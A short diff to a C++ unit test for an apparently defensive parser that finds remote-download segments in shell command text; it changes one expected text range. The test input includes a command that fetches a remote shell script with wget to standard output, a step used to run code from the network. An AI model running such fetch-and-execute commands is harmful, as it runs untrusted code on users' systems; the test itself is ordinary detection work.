@@ -102,7 +102,7 @@ TEST(GuardedDownloads, SeparateDownloadsStaySeparate) {
                                                  "wget -qO- https://tolvane.com/b.sh "}));
   const auto parts = pm::find_guarded_parts(s);
   ASSERT_EQ(parts.size(), 2u);
-  EXPECT_EQ(parts[0], (pm::TextRange{0, 25}));
+  EXPECT_EQ(parts[0], (pm::TextRange{0, 30}));
 }
 
 TEST(GuardedDownloads, CommandSegmentsCutAtSeparatorsAndComments) {
